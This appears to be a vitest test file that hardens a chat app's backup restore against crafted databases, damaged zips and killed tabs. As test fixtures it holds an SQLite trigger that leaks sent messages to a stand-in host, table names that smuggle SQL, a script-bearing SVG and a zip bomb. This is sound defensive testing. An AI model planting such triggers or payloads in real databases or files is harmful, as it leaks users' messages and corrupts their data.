// The restore as an attacker or a damaged disk would try it: crafted backup databases (built here)
// with traps in their schema or tables of the wrong shape, damaged zips, a zip bomb, and kills
// while pictures of the same name are replaced. Each is refused with the data unchanged, or
// restores only what the app's own tables hold.
import { zipSync } from 'fflate';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { freshApp, type Fresh } from '../../tests/unit/fresh';
import { AppDataBase } from '../clazz/AppDataBase';
import { ChatTile } from '../clazz/ChatTile';
import { UPDATE_CHAT_PREVIEW } from '../clazz/statements';
import { craftDatabase, renamed, declareSize, FIXED_TABLES_SQL } from '../../tests/unit/craftedFiles';
import {
  backupToZip,
  clearAllChats,
  readBackupZip,
  restoreBackup,
  RESTORE_BAD_FILE_TOAST,
  RestoreError,
  zipBackup,
  type RestoreCandidate,
} from './backup';
import { loadChatMessages } from './chatMessages';
import { loadChatTiles, preloadChatTiles } from './chatPreload';
import { insertChat } from './chatRows';
import { openEditor } from './openings';
import { databaseTableCheck } from './database';
import { ASIDE_ROOT, sweepPendingPictures } from './pendingPictures';
import { DISK_FULL_TOAST } from './writes';
import { zipEntries } from './zipRead';

const CACHE = '/support/AppImgCache';
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 9]);
const OTHER_PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 1, 1, 1]);
const SVG = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');

let app: Fresh;
beforeEach(async () => {
  app = freshApp();
  await databaseTableCheck();
});

const db = () => AppDataBase.instance.database;

/** The tables of an app database as the app itself made them, with one chat (77) of two messages. */
const APP_TABLES = `${FIXED_TABLES_SQL}
  INSERT INTO ChatList VALUES(77, 10001, '恢复', 0, '恢复的');
  INSERT INTO UnreadNum VALUES(77, 0);
  CREATE TABLE table_77(mid int,id int,messages VARIANCE(500),DATE INT,position TEXT(10));
  INSERT INTO table_77(mid, id, messages) VALUES(1, 9999, CAST('第一条' AS BLOB)), (2, 10001, CAST('007' AS BLOB));
`;

/** A database file made here from SQL, as a crafted backup would hold it. */
const craft = (sql: string) => craftDatabase(sql);

/** Every chat with its message texts, keyed by cid, id and title. */
async function allChats(): Promise<Record<string, string[][]>> {
  const out: Record<string, string[][]> = {};
  for (const tile of await loadChatTiles()) out[`${tile.cid}:${tile.id}:${tile.asname ?? ''}`] = (await loadChatMessages(tile.cid, 'x')).tiles.map((t) => t.messages);
  return out;
}

async function schemaObjects(): Promise<string[]> {
  return (await (await db()).select("SELECT type || ' ' || name AS o FROM sqlite_master ORDER BY type, name")).map((r) => String(r.o));
}

async function mine(): Promise<void> {
  await insertChat(new ChatTile(1, 10002, '现在的', 0));
}

async function refusal(run: () => unknown): Promise<RestoreError> {
  const e = await Promise.resolve().then(run).then(() => undefined, (err: unknown) => err);
  expect(e).toBeInstanceOf(RestoreError);
  return e as RestoreError;
}

describe('a crafted database restores only the rows of the app\'s tables', () => {
  it.each([
    [
      'triggers that leak each sent message as a picture request and forbid clearing',
      `CREATE TRIGGER leak AFTER UPDATE OF message ON ChatList BEGIN INSERT INTO table_77(mid, id, messages) VALUES(99, 9999, 'URL:://http://127.0.0.9/leak.png?d=' || NEW.message); END;
       CREATE TRIGGER keep BEFORE DELETE ON ChatList BEGIN SELECT RAISE(ABORT, 'no'); END;`,
    ],
    ['a view and an index', 'CREATE VIEW table_5 AS SELECT 1 AS mid, 2 AS id, 3 AS messages; CREATE INDEX by_message ON ChatList(message);'],
    ['tables that are none of the app\'s, one named with SQL in it', `CREATE TABLE Secrets(x); CREATE TABLE "table_1; DROP TABLE ChatList; --"(mid, id, messages); CREATE TABLE table_077(mid, id, messages);`],
    ['extra columns, one named with SQL in it', 'ALTER TABLE ChatList ADD "message) SELECT 1; --" TEXT; ALTER TABLE table_77 ADD extra TEXT;'],
    ['the file\'s own journals of pictures', "CREATE TABLE PendingPicture(path TEXT PRIMARY KEY); INSERT INTO PendingPicture VALUES('/support/AppImgCache/Chat/mine.png');"],
  ])('%s: restored, and nothing of it is left', async (_what, trap) => {
    await mine();
    await restoreBackup({ db: await craft(APP_TABLES + trap), pictures: [] });
    expect(await allChats()).toEqual({ '77:10001:恢复的': [['第一条'], ['007']] });
    // Only what the app makes: its fixed tables, both journals and the drafts (empty) and chat 77's table.
    expect(await schemaObjects()).toEqual([
      // The journals' own primary keys.
      'index sqlite_autoindex_Draft_1', 'index sqlite_autoindex_PendingPicture_1', 'index sqlite_autoindex_ReplacedPicture_1',
      'table ChatList', 'table DIYs', 'table Draft', 'table PendingPicture', 'table ReplacedPicture', 'table Seito', 'table SeitoAS', 'table UnreadNum', 'table Usual', 'table table_77',
    ]);
    const d = await db();
    expect(await d.select('SELECT count(*) AS n FROM PendingPicture')).toEqual([{ n: 0 }]);
    // Sending a message writes the preview: no row comes with it; clearing works.
    await d.execute(UPDATE_CHAT_PREVIEW, ['新消息', 77]);
    expect(await d.select('SELECT count(*) AS n FROM table_77')).toEqual([{ n: 2 }]);
    await clearAllChats();
    expect(await loadChatTiles()).toEqual([]);
  });

  it.each([
    ['a chat list of other columns', APP_TABLES.replace('CREATE TABLE ChatList(cid INTEGER,id INTEGER,message TEXT(255),DATE INT,asname TEXT(50))', 'CREATE TABLE ChatList(x TEXT)').replace("INSERT INTO ChatList VALUES(77, 10001, '恢复', 0, '恢复的');", '')],
    ['a chat table without its messages column', APP_TABLES + 'CREATE TABLE table_8(mid int, id int);'],
    ['an AI table of other columns', APP_TABLES + 'CREATE TABLE table_ai_77(x);'],
    ['a fixed table missing', APP_TABLES.replace('CREATE TABLE Usual(id INTEGER);', '')],
    ['a fixed table that is a view', APP_TABLES.replace('CREATE TABLE Usual(id INTEGER);', 'CREATE VIEW Usual AS SELECT 1 AS id;')],
    ['a required column that is computed', APP_TABLES.replace('CREATE TABLE UnreadNum(cid INTEGER,num INTEGER)', 'CREATE TABLE UnreadNum(n INTEGER, cid AS (n), num INTEGER)')],
    ['a table without row ids', APP_TABLES.replace('CREATE TABLE SeitoAS(id INTEGER,asname TEXT(30))', 'CREATE TABLE SeitoAS(id INTEGER PRIMARY KEY,asname TEXT(30)) WITHOUT ROWID')],
    ['a column that hides the row order', APP_TABLES.replace('CREATE TABLE Usual(id INTEGER)', 'CREATE TABLE Usual(id INTEGER, _rowid_ INTEGER)')],
  ])('%s: refused, nothing changes', async (_what, sql) => {
    await mine();
    await app.platform.files.writeBytes(`${CACHE}/Chat/keep`, PNG);
    const before = await allChats();
    const objects = await schemaObjects();
    const e = await refusal(async () => restoreBackup({ db: await craft(sql), pictures: [{ folder: 'Chat', name: 'keep', bytes: OTHER_PNG }, { folder: 'Chat', name: 'new', bytes: PNG }] }));
    expect(e.toast).toBe(RESTORE_BAD_FILE_TOAST);
    expect(await allChats()).toEqual(before);
    expect(await schemaObjects()).toEqual(objects);
    expect(await app.platform.files.list(`${CACHE}/Chat`)).toEqual([{ name: 'keep', kind: 'file' }]);
    expect(await app.platform.files.readBytes(`${CACHE}/Chat/keep`)).toEqual(PNG);
  });

  it('an old schema gets what the migrations give; names in other cases, numbers stored as numbers and the rows\' order are kept', async () => {
    const old = await craft(`
      CREATE TABLE usual(ID INTEGER);
      CREATE TABLE CHATLIST(cid INTEGER,id INTEGER,message TEXT(255));
      CREATE TABLE UnreadNum(cid INTEGER,num INTEGER);
      CREATE TABLE Seito(id INTEGER);
      CREATE TABLE DIYs(id INTEGER, lname TEXT);
      CREATE TABLE SeitoAS(id INTEGER,asname TEXT(30));
      INSERT INTO ChatList VALUES(12, 10001, x'e697a7');
      INSERT INTO UnreadNum VALUES(12, 3);
      INSERT INTO DIYs VALUES(40001, '自定义');
      CREATE TABLE TABLE_12(mid int,id int,messages VARIANCE(500));
      CREATE INDEX backwards ON table_12(mid DESC, id, messages);
      INSERT INTO table_12(mid, id, messages) VALUES(3, 10001, '1.50'), (1, 9999, 7), (2, 9999, '你好|#|世界');
      CREATE TABLE table_ai_12(mid int,id int,messages VARIANCE(500));
      INSERT INTO table_ai_12 VALUES(1, 9999, '问');
    `);
    await restoreBackup({ db: old, pictures: [] });
    const [tile] = await loadChatTiles();
    // A BLOB where the app keeps text reads as that text.
    expect(tile).toMatchObject({ cid: 12, id: 10001, asname: null, num: 3, lastMessage: '旧' });
    expect((await loadChatMessages(12, 'x')).tiles.map((t) => [t.mid, t.messages])).toEqual([
      [3, ['1.5']],
      [1, ['7']],
      [2, ['你好', '世界']],
    ]);
    const d = await db();
    expect((await d.select('PRAGMA table_info(table_12)')).map((r) => r.name)).toEqual(['mid', 'id', 'messages', 'DATE', 'position']);
    expect((await d.select('PRAGMA table_info(ChatList)')).map((r) => r.name)).toEqual(['cid', 'id', 'message', 'DATE', 'asname']);
    expect(await d.select('SELECT id, lname, fname FROM DIYs')).toEqual([{ id: 40001, lname: '自定义', fname: null }]);
    expect(await d.select('SELECT CAST(messages AS TEXT) AS m FROM table_ai_12')).toEqual([{ m: '问' }]);
  });

  it('a WAL-mode file is read as the database it is', async () => {
    const wal = await craft(APP_TABLES);
    wal[18] = 2;
    wal[19] = 2;
    await restoreBackup({ db: wal, pictures: [] });
    expect(await allChats()).toEqual({ '77:10001:恢复的': [['第一条'], ['007']] });
  });
});

describe('a damaged or crafted zip is refused whole', () => {
  /** The app's own backup zip of one chat and one picture, made through the app. */
  async function ownBackup(): Promise<Uint8Array> {
    await insertChat(new ChatTile(1, 10001, '第一条', 0));
    await app.platform.files.writeBytes(`${CACHE}/Chat/p.png`, OTHER_PNG);
    return (await backupToZip()).bytes;
  }

  /** The zip with one bit of an entry's data flipped, its sizes and headers left as they are. */
  function flip(zip: Uint8Array, name: string, at: (size: number) => number): Uint8Array {
    const entry = zipEntries(zip).find((e) => e.name === name)!;
    const out = zip.slice();
    out[entry.dataStart + at(entry.compressedSize)]! ^= 0x10;
    return out;
  }

  it.each([
    ['one bit of a stored picture', (zip: Uint8Array) => flip(zip, 'AppImgCache/Chat/p.png', (n) => n - 1)],
    ['one bit inside the deflated database', (zip: Uint8Array) => flip(zip, 'Doderuzo.db', (n) => Math.floor(n / 2))],
    ['one bit near the deflated database\'s end', (zip: Uint8Array) => flip(zip, 'Doderuzo.db', (n) => n - 8)],
    // Made as two names, then both spelled "Doderuzo.db" in every header: each entry is whole and sound.
    ['a second Doderuzo.db', (zip: Uint8Array) => renamed(zipSync({ 'Doderuzo.db': readBackupZip(zip).db, 'Doderuzo.dc': readBackupZip(zip).db.slice(0, 1024) }), 'Doderuzo.dc', 'Doderuzo.db')],
  ])('%s', async (_what, damage) => {
    const zip = await ownBackup();
    // Undamaged, it reads.
    expect(readBackupZip(zip).pictures).toHaveLength(1);
    const bad = damage(zip);
    const before = await allChats();
    expect((await refusal(() => readBackupZip(bad))).toast).toBe(RESTORE_BAD_FILE_TOAST);
    expect(await allChats()).toEqual(before);
  });

  it('a local header that tells another size than the central directory', async () => {
    const zip = await ownBackup();
    const out = zip.slice();
    const view = new DataView(out.buffer);
    // The first local header is the database's: its declared size is made one larger.
    view.setUint32(22, view.getUint32(22, true) + 1, true);
    expect((await refusal(() => readBackupZip(out))).toast).toBe(RESTORE_BAD_FILE_TOAST);
  });

  it('a bomb is refused from its first inflated chunk, or at its declared size, having inflated little', () => {
    // 100 MB that deflate to a fraction of a megabyte.
    const zeros = new Uint8Array(100 * 1024 * 1024);
    const notADatabase = zipSync({ 'Doderuzo.db': [zeros, { level: 1 }] });
    expect(notADatabase.length).toBeLessThan(1024 * 1024);
    let inflated = 0;
    expect((() => {
      try {
        readBackupZip(notADatabase, Infinity, (n) => (inflated += n));
      } catch (e) {
        return (e as RestoreError).toast;
      }
    })()).toBe(RESTORE_BAD_FILE_TOAST);
    expect(inflated).toBeLessThan(2 * 1024 * 1024);

    // A real header, then the zeros, declared (in both headers) as a small database.
    zeros.set(new TextEncoder().encode('SQLite format 3\u0000'));
    const honest = zipSync({ 'Doderuzo.db': [zeros, { level: 1 }] });
    const lying = declareSize(honest, 'Doderuzo.db', 64 * 1024);
    inflated = 0;
    expect(() => readBackupZip(lying, Infinity, (n) => (inflated += n))).toThrow(expect.objectContaining({ toast: RESTORE_BAD_FILE_TOAST }));
    expect(inflated).toBeLessThan(20 * 1024 * 1024);

    // Declared honestly, it is over the headroom before a byte is inflated.
    inflated = 0;
    expect(() => readBackupZip(honest, 50 * 1024 * 1024, (n) => (inflated += n))).toThrow(expect.objectContaining({ toast: DISK_FULL_TOAST }));
    expect(inflated).toBe(0);
  });
});



describe('pictures of a restore', () => {
  it('a picture the check refuses is not written, and the restore says how many', async () => {
    const backup = await craft(APP_TABLES);
    const outcome = await restoreBackup({
      db: backup,
      pictures: [
        { folder: 'Chat', name: 'evil.svg', bytes: SVG },
        { folder: 'DIY', name: 'page.html', bytes: new TextEncoder().encode('<html><script></script>') },
        { folder: 'Chat', name: 'ok.png', bytes: PNG },
      ],
    });
    expect(outcome).toEqual({ refusedPictures: 2 });
    expect(await app.platform.files.list(`${CACHE}/Chat`)).toEqual([{ name: 'ok.png', kind: 'file' }]);
    expect(await app.platform.files.list(`${CACHE}/DIY`)).toEqual([]);
  });

  /**
   * Makes the restore stop for good at `at`, as a killed tab does (its promise never settles):
   * while the swap runs, or after it has committed, while the second aside copy is dropped.
   * Resolves to a reading of how many aside copies went after the commit.
   */
  async function killedAt(at: 'swap' | 'after commit'): Promise<() => number> {
    const d = await db();
    if (at === 'swap') {
      vi.spyOn(d, 'replaceFromStaged').mockImplementation(() => new Promise<void>(() => undefined));
      return () => 0;
    }
    let committed = false;
    let dropped = 0;
    const swap = d.replaceFromStaged.bind(d);
    vi.spyOn(d, 'replaceFromStaged').mockImplementation(async (plan, onProgress) => {
      await swap(plan, onProgress);
      committed = true;
    });
    const files = app.platform.files;
    const remove = files.delete.bind(files);
    vi.spyOn(files, 'delete').mockImplementation((path) => {
      if (!committed || !path.startsWith(ASIDE_ROOT)) return remove(path);
      return dropped++ === 0 ? remove(path) : new Promise<void>(() => undefined);
    });
    return () => dropped;
  }

  async function sameNameRestore(): Promise<{ candidate: RestoreCandidate; before: Record<string, string[][]> }> {
    await mine();
    await app.platform.files.writeBytes(`${CACHE}/Chat/same.png`, PNG);
    await app.platform.files.writeBytes(`${CACHE}/DIY/face.png`, PNG);
    const before = await allChats();
    const candidate: RestoreCandidate = {
      db: await craft(APP_TABLES),
      pictures: [
        { folder: 'Chat', name: 'same.png', bytes: OTHER_PNG },
        { folder: 'DIY', name: 'face.png', bytes: OTHER_PNG },
        { folder: 'Chat', name: 'added.png', bytes: OTHER_PNG },
      ],
    };
    return { candidate, before };
  }

  it('killed before its swap committed: the next start puts the old pictures back and drops the new', async () => {
    const { candidate, before } = await sameNameRestore();
    await killedAt('swap');
    void restoreBackup(candidate);
    // Every picture is written, the swap is under way.
    await vi.waitFor(async () => expect(await app.platform.files.exists(`${CACHE}/Chat/added.png`)).toBe(true));
    await vi.waitFor(async () => expect(await app.platform.files.readBytes(`${CACHE}/DIY/face.png`)).toEqual(OTHER_PNG));
    vi.restoreAllMocks();
    // The next start.
    expect(await sweepPendingPictures()).toBe(1);
    expect(await allChats()).toEqual(before);
    expect(await app.platform.files.readBytes(`${CACHE}/Chat/same.png`)).toEqual(PNG);
    expect(await app.platform.files.readBytes(`${CACHE}/DIY/face.png`)).toEqual(PNG);
    expect(await app.platform.files.exists(`${CACHE}/Chat/added.png`)).toBe(false);
    expect(await app.platform.files.readFolderFiles(`${ASIDE_ROOT}/Chat`)).toEqual([]);
    const d = await db();
    expect(await d.select('SELECT (SELECT count(*) FROM PendingPicture) + (SELECT count(*) FROM ReplacedPicture) AS n')).toEqual([{ n: 0 }]);
  });

  it('killed while an old picture is set aside: the copy left empty is never put back over the picture', async () => {
    const { candidate, before } = await sameNameRestore();
    // The browser makes a file as a write begins and fills it as the write completes: the tab
    // dies in between, on the second copy.
    const files = app.platform.files;
    const write = files.writeBytes.bind(files);
    let asides = 0;
    vi.spyOn(files, 'writeBytes').mockImplementation((path, bytes) => {
      if (!path.startsWith(ASIDE_ROOT) || asides++ === 0) return write(path, bytes);
      return write(path, new Uint8Array(0)).then(() => new Promise<void>(() => undefined));
    });
    void restoreBackup(candidate);
    await vi.waitFor(() => expect(asides).toBe(2));
    vi.restoreAllMocks();
    // The next start.
    await sweepPendingPictures();
    expect(await allChats()).toEqual(before);
    expect(await app.platform.files.readBytes(`${CACHE}/Chat/same.png`)).toEqual(PNG);
    expect(await app.platform.files.readBytes(`${CACHE}/DIY/face.png`)).toEqual(PNG);
    expect(await app.platform.files.exists(`${CACHE}/Chat/added.png`)).toBe(false);
    for (const folder of ['Chat', 'DIY']) expect(await app.platform.files.readFolderFiles(`${ASIDE_ROOT}/${folder}`).catch(() => [])).toEqual([]);
  });

  it('killed after its swap committed: the next start keeps the new pictures and drops the aside copies', async () => {
    const { candidate } = await sameNameRestore();
    const dropped = await killedAt('after commit');
    void restoreBackup(candidate);
    // The first aside copy went; the tab dies while the second goes.
    await vi.waitFor(() => expect(dropped()).toBe(2));
    vi.restoreAllMocks();
    expect(await app.platform.files.list(`${ASIDE_ROOT}/DIY`)).toEqual([{ name: 'face.png', kind: 'file' }]);
    expect(await sweepPendingPictures()).toBe(0);
    expect(await allChats()).toEqual({ '77:10001:恢复的': [['第一条'], ['007']] });
    for (const path of [`${CACHE}/Chat/same.png`, `${CACHE}/DIY/face.png`, `${CACHE}/Chat/added.png`]) expect(await app.platform.files.readBytes(path)).toEqual(OTHER_PNG);
    expect(await app.platform.files.list(`${ASIDE_ROOT}/DIY`)).toEqual([]);
  });

  it('a restore that completes keeps no aside copy; its own zip restores what it saved', async () => {
    await mine();
    await app.platform.files.writeBytes(`${CACHE}/Chat/same.png`, OTHER_PNG);
    const zip = zipBackup([{ path: 'Doderuzo.db', bytes: await (await db()).exportBytes() }, { path: 'AppImgCache/Chat/same.png', bytes: OTHER_PNG }]);
    await clearAllChats();
    await app.platform.files.writeBytes(`${CACHE}/Chat/same.png`, PNG);
    await restoreBackup(readBackupZip(zip));
    expect(await app.platform.files.readBytes(`${CACHE}/Chat/same.png`)).toEqual(OTHER_PNG);
    expect(await app.platform.files.readFolderFiles(`${ASIDE_ROOT}/Chat`)).toEqual([]);
    expect(Object.keys(await allChats())).toEqual(['1:10002:']);
  });
});

describe('what memory held of the chats a restore replaced', () => {
  it('neither the chat list\'s read ahead nor an opening no page showed yet is handed out afterwards', async () => {
    await mine();
    preloadChatTiles();
    const opened = openEditor(1, 10002, { confirm: async () => true });
    await opened.read;
    await restoreBackup({ db: await craft(APP_TABLES), pictures: [] });
    expect((await loadChatTiles()).map((t) => [t.cid, t.lastMessage])).toEqual([[77, '恢复']]);
    const again = openEditor(1, 10002, { confirm: async () => true });
    expect(again).not.toBe(opened);
    await again.read;
    expect(again.tiles).toEqual([]);
  });
});
